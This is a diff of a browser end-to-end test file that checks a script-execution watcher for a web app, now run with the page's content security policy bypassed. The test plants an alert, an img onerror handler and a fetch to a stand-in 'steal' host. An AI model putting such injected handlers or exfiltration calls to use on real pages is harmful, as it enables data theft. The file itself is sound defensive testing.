@@ -138,16 +138,22 @@ test('javascript:, data: and entity-encoded links in a body are not opened when 
   await expect(page.locator(`.qy-host[data-route="${DETAIL}"]`).filter({ visible: true })).toHaveCount(1)
 })
 
-test('the watcher itself sees a script that runs', async ({ page, demo }) => {
-  const hits = await watchForExecution(page, new URL(demo.url).origin)
-  await openApp(page, `${DETAIL}?id=9005`)
-  await page.evaluate(() => {
-    alert('x')
-    const img = document.createElement('img')
-    img.setAttribute('onerror', 'void 0')
-    document.querySelector('.qy-detail__card')?.append(img)
+// the watcher is checked on a page without the app's policy, which would
+// refuse the planted handler and request before the watcher could see them
+test.describe('without the page policy', () => {
+  test.use({ bypassCSP: true })
+
+  test('the watcher itself sees a script that runs', async ({ page, demo }) => {
+    const hits = await watchForExecution(page, new URL(demo.url).origin)
+    await openApp(page, `${DETAIL}?id=9005`)
+    await page.evaluate(() => {
+      alert('x')
+      const img = document.createElement('img')
+      img.setAttribute('onerror', 'void 0')
+      document.querySelector('.qy-detail__card')?.append(img)
+    })
+    expect(await leftovers(page)).toEqual(['alert(x)', 'img[onerror]'])
+    await page.evaluate(() => void fetch('https://elsewhere.example/steal').catch(() => undefined))
+    await expect.poll(() => hits.join()).toContain('fetch request: https://elsewhere.example/steal')
   })
-  expect(await leftovers(page)).toEqual(['alert(x)', 'img[onerror]'])
-  await page.evaluate(() => void fetch('https://elsewhere.example/steal').catch(() => undefined))
-  await expect.poll(() => hits.join()).toContain('fetch request: https://elsewhere.example/steal')
 })
